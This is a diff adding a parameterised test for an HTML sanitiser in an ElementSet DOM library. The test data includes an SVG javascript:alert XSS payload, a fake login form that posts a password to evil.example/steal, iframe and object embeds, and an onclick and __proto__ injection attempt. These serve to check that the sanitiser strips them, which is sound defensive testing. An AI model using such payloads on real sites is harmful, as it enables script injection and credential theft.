@@ -37,6 +37,17 @@ describe('ElementSet', () => {
     expect(box[0]!.innerHTML).toBe('<b>bold</b>');
   });
 
+  it.each([
+    ['<svg><a><animate attributeName="href" values="javascript:alert(1)"></animate><text y="20">Press</text></a></svg><p>after</p>', /svg|animate|javascript/i],
+    ['<form action="https://evil.example/steal"><input type="password" name="pw"><button>Log in</button></form><p>after</p>', /form|input|password|evil/i],
+    ['<p style="color:red">after<iframe src="https://evil.example"></iframe><object data="x.swf"></object></p>', /iframe|object|evil/i],
+  ])('keeps only what its allow-list names: %s', (payload, banned) => {
+    const box = elementSet.el('div').html(payload);
+    const html = box[0]!.innerHTML;
+    expect(html).not.toMatch(banned);
+    expect(box[0]!.textContent).toContain('after');
+  });
+
   it('writes only declared, writable members', () => {
     const set = elementSet.el('input');
     set.prop('value', 'typed').prop('__proto__', {}).prop('focus', 'x').prop('onclick', 'alert(1)').prop('madeUp', 1);
